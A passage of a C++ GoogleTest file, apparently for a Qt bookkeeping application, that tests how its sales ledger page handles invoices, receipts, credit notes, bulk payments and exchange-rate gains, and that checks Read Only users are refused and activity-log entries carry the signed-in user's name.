    ASSERT_EQ(printers.printed_files().size(), 1);
    const QString text = testing_support::pdf_text(printers.printed_files().first());
    EXPECT_TRUE(text.contains(QStringLiteral("Albion Co")));
    EXPECT_TRUE(text.contains(QStringLiteral("BALANCE OUTSTANDING:"))) << text.toStdString();
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Invoice sent to printer!")));

    ui.clear();
    // The next print dialog is cancelled. The number of printed files stays at one, and the user
    // is told nothing.
    printers.cancel_next();
    page->print_invoice(book.invoice(id), {}, QStringLiteral("Albion Co"));
    EXPECT_EQ(printers.printed_files().size(), 1);
    EXPECT_TRUE(ui.messages().isEmpty());
}

TEST_F(InvoiceListPageTest, AReceiptFromThePreviewProposesTheDaysRateRecordsLogsAndOffersTheEmail)
{
    const qint64 id = book.add_invoice(QStringLiteral("INV-00001"), usd, QStringLiteral("2025-03-01"),
                                       {{SalesBook::sales(), 1, 1000.0}}, QStringLiteral("USD"), 0.8,
                                       QStringLiteral("Invoiced"));
    // Posted at the invoice's rate, so 1,000 dollars stand in the ledger as 800 pounds.
    sales::write_invoice_journal(db(), id, 0.8);
    // Today's rate is higher: the same 1,000 dollars bring 820 pounds, and the 20 pounds between
    // them are the gain in the success message.
    book.add_rate(QStringLiteral("USD"), today_text(), 0.82);
    // Meant for the offer to email the receipt, which comes after the dialog has been accepted.
    ui.answer_no();
    when_dialog_opens<InvoiceReceiptDialog>([&](InvoiceReceiptDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Record Receipt for Invoice INV-00001"));
        // The rate field is expected because the invoice is in a foreign currency, and the steps
        // below need it.
        ASSERT_NE(TradeDialogsDriver::rate_input(dialog), nullptr);
        EXPECT_EQ(TradeDialogsDriver::rate_note(dialog)->text(), QStringLiteral("Invoice date rate: 1 USD = 0.8000 GBP"));
        EXPECT_TRUE(TradeDialogsDriver::rate_timer(dialog)->isActive()) << "the first rate is proposed just after the dialog shows";
        // Stops the timer and makes the proposal by hand, so the test does not depend on when the
        // timer would fire.
        TradeDialogsDriver::rate_timer(dialog)->stop();
        dialog.update_exchange_rate();
        EXPECT_EQ(TradeDialogsDriver::rate_input(dialog)->text(), QStringLiteral("0.8200"));
        // The amount starts at the full balance in the invoice's own currency, not converted into
        // pounds.
        EXPECT_DOUBLE_EQ(Dialogs::amount_input(dialog)->value(), 1000.0);
        QComboBox* combo = Dialogs::bank_account_combo(dialog);
        combo->setCurrentIndex(combo->findData(QVariant(bank)));
        QTest::keyClicks(Dialogs::reference_input(dialog), QStringLiteral("BACS 42"));
        dialog.accept();
    });
    page->record_receipt_for_invoice(book.invoice(id));
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"),
                       QStringLiteral("Receipt RCP-00001 recorded!\nBank transaction created.\n\nFX Gain: £20.00")))
        << ui.transcript().toStdString();
    EXPECT_TRUE(ui.saw(Kind::Question, QStringLiteral("Email Receipt"),
                       QStringLiteral("Would you like to email the receipt to the customer?")));
    EXPECT_EQ(ui.calls_of(Kind::Question).first().default_answer, UserInteraction::Answer::Yes);
    // Calls the free function on the database instead of the page's method. The newest entry comes
    // first.
    const Records log = get_document_activity_log(db(), QStringLiteral("invoice"), id);
    ASSERT_FALSE(log.isEmpty());
    EXPECT_EQ(log.first().value(QStringLiteral("activity_type")).toString(), QStringLiteral("Payment Received"));
    EXPECT_EQ(log.first().value(QStringLiteral("activity_description")).toString(),
              QStringLiteral("Payment of $1,000.00 (USD) received via Bank Transfer - Bank: Current - GBP, Receipt: "
                             "RCP-00001"));
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("status")).toString(), QStringLiteral("Paid"));

    // Settled now: no dialog.
    ui.clear();
    // The receipt has brought the balance to zero, so the request ends in a warning. No handler is
    // registered for a dialog.
    page->record_receipt_for_invoice(book.invoice(id));
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("No Outstanding Balance"),
                       QStringLiteral("Invoice INV-00001 has no outstanding balance.")));
}

TEST_F(InvoiceListPageTest, ReversingAsksFirstAndNoChangesNothing)
{
    const qint64 id = invoice(QStringLiteral("INV-00001"), 100.0);
    // A draft note for the full amount of the invoice, so that applying it leaves nothing
    // outstanding.
    const qint64 note = book.add_credit_note(id, QStringLiteral("CN-00001"), QStringLiteral("2025-03-02"), 100.0,
                                             QStringLiteral("Draft"));
    // The subtotal and the single line below are made to agree with the note's total of 100, as
    // they would on a note entered by a user.
    db().execute(QStringLiteral("UPDATE sales_credit_notes SET subtotal = 100 WHERE id = ?"), {note});
    db().execute(QStringLiteral("INSERT INTO sales_credit_note_lines (credit_note_id, description, quantity, unit_price, "
                                "total, account_code) VALUES (?, 'Returned', 1, 100, 100, ?)"),
                 {note, SalesBook::sales()});
    Record record = db().query(QStringLiteral("SELECT * FROM sales_credit_notes WHERE id = ?"), {note}).first();
    page->apply_credit_note_to_invoice(record);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"),
                       QStringLiteral("Credit note CN-00001 applied to invoice INV-00001!\nInvoice status updated to "
                                      "Credited.")));

    ui.clear();
    ui.answer_no();
    // Taken after the note was applied: a No to the reversal must leave the applied state, not the
    // one before it.
    const QString dump = testing_support::dump_database(db());
    page->reverse_credit_note(record);
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    EXPECT_EQ(ui.calls_of(Kind::Question).first().title, QStringLiteral("Reverse Credit Note"));
    EXPECT_EQ(ui.calls_of(Kind::Question).first().default_answer, UserInteraction::Answer::No);
    EXPECT_EQ(testing_support::dump_database(db()), dump);

    ui.clear();
    ui.answer_yes();
    page->reverse_credit_note(record);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Credit Note Reversed")));
    // With the credit gone the invoice is open in full again and has its former status back.
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("status")).toString(), QStringLiteral("Invoiced"));
}

TEST_F(InvoiceListPageTest, ABulkReceiptSpreadsTheTypedTotalAndRecordsIt)
{
    const qint64 first = invoice(QStringLiteral("INV-00001"), 300.0);
    const qint64 second = invoice(QStringLiteral("INV-00002"), 100.0);
    show_invoices();
    page->invoices_tab().on_invoice_checkbox_changed(first, Qt::Checked);
    page->invoices_tab().on_invoice_checkbox_changed(second, Qt::Checked);

    when_dialog_opens<BulkReceiptDialog>([&](BulkReceiptDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Record Receipt - Bulk"));
        // The dialog proposes the sum of the open balances, 300 + 100.
        EXPECT_EQ(Dialogs::total_amount_input(dialog)->text(), QStringLiteral("£400.00"));
        ASSERT_EQ(Dialogs::invoice_table(dialog)->rowCount(), 2);
        EXPECT_EQ(Dialogs::invoice_table(dialog)->item(1, BulkReceiptDialog::Number)->text(),
                  QStringLiteral("INV-00001"));
        EXPECT_EQ(Dialogs::bank_account_combo(dialog)->itemText(1), QStringLiteral("Current"));
        // Half of the 400 outstanding, so each invoice is given half of its balance: 150 of the
        // 300 and 50 of the 100. The newer invoice is in row 0 and the one of 300 in row 1.
        retype(Dialogs::total_amount_input(dialog), QStringLiteral("200"));
        EXPECT_EQ(Dialogs::invoice_table(dialog)->item(1, BulkReceiptDialog::Amount)->text(),
                  QStringLiteral("£150.00"));
        EXPECT_EQ(Dialogs::invoice_table(dialog)->item(0, BulkReceiptDialog::Amount)->text(), QStringLiteral("£50.00"));
        EXPECT_EQ(Dialogs::invoice_table(dialog)->item(1, BulkReceiptDialog::Remaining)->text(),
                  QStringLiteral("£150.00"));
        // A remainder above zero is shown in red, which marks an invoice that stays partly open.
        EXPECT_EQ(Dialogs::invoice_table(dialog)->item(1, BulkReceiptDialog::Remaining)->foreground().color(),
                  QColor(Qt::red));
        // An edited cell redraws its remainder.
        Dialogs::invoice_table(dialog)->item(0, BulkReceiptDialog::Amount)->setText(QStringLiteral("£100.00"));
        // Raising the 50 to 100 settles the smaller invoice. The other row keeps its 150, so the
        // receipts will amount to 250 and no longer to the 200 typed.
        EXPECT_EQ(Dialogs::invoice_table(dialog)->item(0, BulkReceiptDialog::Remaining)->text(),
                  QStringLiteral("£0.00"));
        // Entry 0 is not an account, so the first real account is entry 1.
        Dialogs::bank_account_combo(dialog)->setCurrentIndex(1);
        click(Dialogs::ok_button(dialog));
    });
    drive(page->invoices_tab()).bulk_action_combo()->setCurrentIndex(2);

    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Receipt recorded for 2 invoice(s)!")))
        << ui.transcript().toStdString();
    EXPECT_EQ(book.invoice(first).value(QStringLiteral("status")).toString(), QStringLiteral("Partially Paid"));
    EXPECT_EQ(book.invoice(second).value(QStringLiteral("status")).toString(), QStringLiteral("Paid"));
    // One bank transaction for each invoice, not one for the whole receipt.
    EXPECT_EQ(book.count(QStringLiteral("bank_transactions")), 2);
    EXPECT_TRUE(page->invoices_tab().selected_invoices.isEmpty());
    EXPECT_EQ(cell(*drive(page->invoices_tab()).invoice_model(), row_of(QStringLiteral("INV-00001")),
                   InvoiceListModel::Balance),
              QStringLiteral("£150.00"));
}

TEST_F(InvoiceListPageTest, ABulkReceiptAsksAboutAnExcessAndRefusesWithoutBankAccount)
{
    const qint64 first = invoice(QStringLiteral("INV-00001"), 300.0);
    const qint64 second = invoice(QStringLiteral("INV-00002"), 100.0);
    show_invoices();

    // No bank account: refused after the dialog closed, nothing stored.
    page->invoices_tab().selected_invoices = {first, second};
    // Presses OK without choosing an account. The dialog lets this through, and the refusal comes
    // from the page after it has closed.
    when_dialog_opens<BulkReceiptDialog>([&](BulkReceiptDialog& dialog) { click(Dialogs::ok_button(dialog)); });
    page->bulk_record_receipt();
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Bank Account Required"), QStringLiteral("Please select a bank account.")));
    EXPECT_EQ(book.count(QStringLiteral("sales_receipts")), 0);
    // The ticks survive a refusal so that the user can try again without selecting the invoices
    // anew.
    EXPECT_EQ(page->invoices_tab().selected_invoices.size(), 2);

    // 500.00 over 400.00: the excess is named, and a No stores nothing.
    ui.clear();
    ui.answer_no();
    when_dialog_opens<BulkReceiptDialog>([&](BulkReceiptDialog& dialog) {
        retype(Dialogs::total_amount_input(dialog), QStringLiteral("500"));
        Dialogs::bank_account_combo(dialog)->setCurrentIndex(1);
        click(Dialogs::ok_button(dialog));
    });
    page->bulk_record_receipt();
    ASSERT_EQ(ui.calls_of(Kind::Question).size(), 1);
    // 500 typed against balances of 300 and 100 leaves 100 over. The user is asked before anything
    // is written, and No leaves the receipts table empty.
    EXPECT_EQ(ui.calls_of(Kind::Question).first().title, QStringLiteral("Receipt Exceeds Balances"));
    EXPECT_TRUE(ui.calls_of(Kind::Question).first().text.startsWith(
        QStringLiteral("The total amount of £500.00 is £100.00 more than the outstanding balances")));
    EXPECT_EQ(book.count(QStringLiteral("sales_receipts")), 0);

    ui.clear();
    ui.answer_yes();
    when_dialog_opens<BulkReceiptDialog>([&](BulkReceiptDialog& dialog) {
        retype(Dialogs::total_amount_input(dialog), QStringLiteral("500"));
        Dialogs::bank_account_combo(dialog)->setCurrentIndex(1);
        click(Dialogs::ok_button(dialog));
    });
    // After a Yes the excess does not stop the receipt, and both invoices are settled.
    page->bulk_record_receipt();
    EXPECT_EQ(book.invoice(first).value(QStringLiteral("status")).toString(), QStringLiteral("Paid"));
    EXPECT_EQ(book.invoice(second).value(QStringLiteral("status")).toString(), QStringLiteral("Paid"));

    // Now nothing is outstanding.
    ui.clear();
    // Set by hand because the successful receipt has cleared the ticks.
    page->invoices_tab().selected_invoices = {first, second};
    page->bulk_record_receipt();
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("No Outstanding Balance"),
                       QStringLiteral("Selected invoices have no outstanding balance.")));
    // Here the ticks are dropped, in contrast to the refusal for the missing account: there is
    // nothing left to do with this selection.
    EXPECT_TRUE(page->invoices_tab().selected_invoices.isEmpty());
}

TEST_F(InvoiceListPageTest, APaymentOnAccountIsRecordedFromTheCustomersRow)
{
    // Removes the account the fixture added, to reach the state of a book that has none yet.
    db().execute(QStringLiteral("DELETE FROM bank_accounts"));
    const Record customer = db().query(QStringLiteral("SELECT * FROM customers WHERE id = ?"), {gbp}).first();
    // Ends in the warning before a dialog is opened, so no handler is registered for this call.
    page->record_customer_payment(customer);
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("No Bank Accounts"),
                       QStringLiteral("Please create a bank account first in the Banking module.")));

    ui.clear();
    book.add_bank_account(QStringLiteral("Current"), SalesBook::current_account());
    when_dialog_opens<PaymentOnAccountDialog>([](PaymentOnAccountDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Record Payment - Albion Ltd"));
        // The one account is already selected. The text in brackets stands where an account number
        // would, as this account was created without one.
        EXPECT_EQ(Dialogs::bank_account_combo(dialog)->currentText(), QStringLiteral("Current (No A/C)"));
        // Typed with a thousands separator, which the input must read as 1250.50 and not cut at
        // the comma.
        retype(Dialogs::amount_input(dialog), QStringLiteral("1,250.50"));
        QTest::keyClicks(TradeDialogsDriver::notes_input(dialog), QStringLiteral("Early payment"));
        dialog.accept();
    });
    page->record_customer_payment(customer);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"),
                       QStringLiteral("Payment recorded!\nReceipt Number: RCP-00001\nAmount: £1,250.50\n"
                                      "Bank: Current (No A/C)")))
        << ui.transcript().toStdString();
    const Record receipt = db().query(QStringLiteral("SELECT * FROM sales_receipts")).first();
    EXPECT_EQ(receipt.value(QStringLiteral("notes")).toString(), QStringLiteral("Early payment"));
    // A payment on account belongs to the customer and to no invoice, so this reference stays
    // null.
    EXPECT_TRUE(receipt.value(QStringLiteral("invoice_id")).isNull());

    ui.clear();
    when_dialog_opens<PaymentOnAccountDialog>([](PaymentOnAccountDialog& dialog) {
        // Letters leave no usable amount in the field. The dialog closes and the page refuses,
        // with the receipt count still at one from the round before.
        retype(Dialogs::amount_input(dialog), QStringLiteral("abc"));
        dialog.accept();
    });
    page->record_customer_payment(customer);
    EXPECT_TRUE(ui.saw(Kind::Warning, QStringLiteral("Invalid Amount"),
                       QStringLiteral("Please enter a valid amount greater than zero.")));
    EXPECT_EQ(book.count(QStringLiteral("sales_receipts")), 1);
}

TEST_F(InvoiceListPageTest, TheGeneralReceiptAndDeletingAReceiptKeepTheInvoiceInStep)
{
    const qint64 id = invoice(QStringLiteral("INV-00001"), 100.0);
    when_dialog_opens<AddReceiptDialog>([&](AddReceiptDialog& dialog) {
        EXPECT_EQ(dialog.windowTitle(), QStringLiteral("Add Receipt"));
        // The customer comes first because the list of invoices depends on it: after the choice it
        // holds "-- None --" and the one open invoice.
        Dialogs::customer_combo(dialog)->setCurrentIndex(Dialogs::customer_combo(dialog)->findData(QVariant(gbp)));
        ASSERT_EQ(Dialogs::invoice_combo(dialog)->count(), 2);
        EXPECT_EQ(Dialogs::invoice_combo(dialog)->itemText(0), QStringLiteral("-- None --"));
        Dialogs::invoice_combo(dialog)->setCurrentIndex(1);
        Dialogs::bank_account_combo(dialog)->setCurrentIndex(1);
        retype(Dialogs::date_input(dialog), QStringLiteral("10032025"));
        retype(Dialogs::amount_input(dialog), QStringLiteral("100"));
        dialog.accept();
    });
    page->show_add_receipt_dialog();
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Receipt added!")))
        << ui.transcript().toStdString();
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("status")).toString(), QStringLiteral("Paid"));

    ui.clear();
    // The only receipt in the book, so the query needs no condition.
    const qint64 receipt = db().query(QStringLiteral("SELECT id FROM sales_receipts")).first().value("id").toLongLong();
    ui.answer_yes();
    page->delete_receipt(receipt);
    EXPECT_TRUE(ui.saw(Kind::Information, QStringLiteral("Success"), QStringLiteral("Receipt deleted!")));
    // The status does not return to "Invoiced": an invoice whose receipt was deleted is
    // "Outstanding".
    EXPECT_EQ(book.invoice(id).value(QStringLiteral("status")).toString(), QStringLiteral("Outstanding"));
    const Records log_rows = page->get_document_activity_log(QStringLiteral("invoice"), id);
    // One entry only: adding the receipt through the general dialog has left none on the invoice,
    // and the deletion has.
    ASSERT_EQ(log_rows.size(), 1);
    EXPECT_EQ(log_rows.first().value(QStringLiteral("activity_type")).toString(), QStringLiteral("Receipt Deleted"));
    EXPECT_EQ(log_rows.first().value(QStringLiteral("activity_description")).toString(),
              QStringLiteral("Receipt deleted - Amount: £100.00 (GBP), Customer: UK1 - Albion Ltd"));
}

// ---- Read Only users and the activity log's user name ---------------------------------------

class SalesPageSessionTest : public ::testing::Test {
protected:
    // A demo database with login on and the users given; a main window with the real sales page
    // (the other pages record only), signed in as `username`.
    std::unique_ptr<MainWindow> signed_in(const QString& username, const QString& role)
    {
        {
            // The database is prepared in a block of its own and closed at its end, so the window
            // opens it afresh and finds the login switched on and the user present.
            const auto opened = open_mode_database(QStringLiteral("bookkeeping_demo.db"));
            DatabaseService& db = *opened;
            db.set_app_setting(QStringLiteral("login_enabled"), QStringLiteral("1"));
            testing_support::add_user(db, username, QStringLiteral("pw-") + username, role);
            db.execute(QStringLiteral("INSERT INTO customers (code, name) VALUES ('C1', 'Client One')"));
            db.close();
        }
        testing_support::ScriptedLogin login;
        // The answers have to be ready before the window is built, because the login takes place
        // during its construction. The script is gone once this function returns.
        login.log_in(username, QStringLiteral("pw-") + username);
        const PageFactory recording = testing_support::recording_page_factory(log);
        return std::make_unique<MainWindow>(
            [recording](const QString& id, std::shared_ptr<DatabaseService> db, MainWindow* window) -> BasePage* {
                if (id == QLatin1String("sales"))
                    return new SalesLedgerPage(std::move(db), window);
                return recording(id, std::move(db), window);
            });
    }

    // Gives the test a data folder of its own, in which the demo database is created. It is
    // declared first so that it outlasts the page log.
    testing_support::ScopedDataHome data_home;
    testing_support::PageCallLog log;
};

TEST_F(SalesPageSessionTest, AReadOnlyUserChangesNothing)
{
    auto window = signed_in(QStringLiteral("viewer"), QStringLiteral("Read Only"));
    // The page belongs to the window, so the pointer is valid only as long as the window is kept.
    auto* page = window->pages.get<SalesLedgerPage>(QStringLiteral("sales"));
    ASSERT_NE(page, nullptr);
    // Taken after signing in, so that whatever the start and the login wrote does not count as a
    // change.
    const QString before = testing_support::dump_database(*page->db);
    // Created after the login, so that it holds the messages of the calls below and nothing from
    // the start.
    ScriptedUserInteraction ui;

    page->customers_tab().show_add_customer_dialog();
    page->customers_tab().delete_customer(1);
    page->show_add_invoice_dialog();
    // There is no such invoice in the database. The refusal must therefore come before any lookup,
    // or the message would be a different one.
    page->mark_invoice_as_sent({{"id", 1}, {"invoice_number", "INV-00001"}});
    // Something has to be ticked, otherwise the bulk actions could stop at their complaint about
    // an empty selection and the user's role would not be tested.
    page->invoices_tab().selected_invoices = {1};
    page->bulk_mark_as_sent();
    page->bulk_delete_invoices();
    page->bulk_record_receipt();
    page->delete_invoice(1);
    page->copy_invoice({{"id", 1}, {"invoice_number", "INV-00001"}});
    page->record_customer_payment({{"id", 1}, {"name", "Client One"}});
    page->show_add_receipt_dialog();
    page->delete_receipt(1);
    page->import_csv();
    page->archives_tab().unarchive_item({sales::invoice_item_type, 1});
    page->deleted_items_tab().restore_deleted_item({sales::estimate_item_type, 1});
    page->deleted_items_tab().permanently_delete_item({sales::estimate_item_type, 1});
    page->delete_estimate(1);
    page->delete_credit_note(1);
    page->estimates_tab().show_add_estimate_dialog();
    page->show_add_credit_note_dialog();
    page->create_credit_note_from_invoice({{"id", 1}, {"customer_id", 1}});
    page->convert_estimate_to_invoice({{"id", 1}, {"estimate_number", "EST-00001"}});
    // Sending a draft invoice posts it; sending an estimate makes it "Sent".
    page->send_invoice_email({{"id", 1}, {"invoice_number", "INV-00001"}, {"status", "Draft"}, {"email", "c1@example.com"}},
                             {}, QStringLiteral("Company Name"));
    page->_safe_send_estimate_email({{"id", 1}, {"customer_id", 1}});

    // One refusal for each of the 24 calls above. A call added to the list needs the number
    // raised, and a call that refuses twice or not at all is noticed here.
    EXPECT_EQ(ui.messages().size(), 24) << ui.transcript().toStdString();
    for (const auto& message : ui.messages())
        EXPECT_EQ(message.title, QStringLiteral("Access Denied"));
    EXPECT_EQ(testing_support::dump_database(*page->db), before);
}

TEST_F(SalesPageSessionTest, ActivityRowsNameTheSignedInUser)
{
    auto window = signed_in(QStringLiteral("clerk1"), QStringLiteral("Standard"));
    auto* page = window->pages.get<SalesLedgerPage>(QStringLiteral("sales"));
    ASSERT_NE(page, nullptr);

    // No user name is passed, so the page must supply that of the signed-in user. The id 7 belongs
    // to no invoice, which the log accepts.
    page->log_document_activity(QStringLiteral("invoice"), 7, QStringLiteral("Invoice Created"), QString());
    page->log_document_activity(QStringLiteral("invoice"), 7, QStringLiteral("Invoice Updated"), QString(),
                                QStringLiteral("someone"));

    const Records log_rows = page->get_document_activity_log(QStringLiteral("invoice"), 7);
    ASSERT_EQ(log_rows.size(), 2);
    // The two entries were written one right after the other and still come back with the later
    // one first. A name that is passed explicitly takes precedence over the signed-in user.
    EXPECT_EQ(log_rows.at(0).value(QStringLiteral("user_name")).toString(), QStringLiteral("someone"));
    EXPECT_EQ(log_rows.at(1).value(QStringLiteral("user_name")).toString(), QStringLiteral("clerk1"));
}

}  // namespace
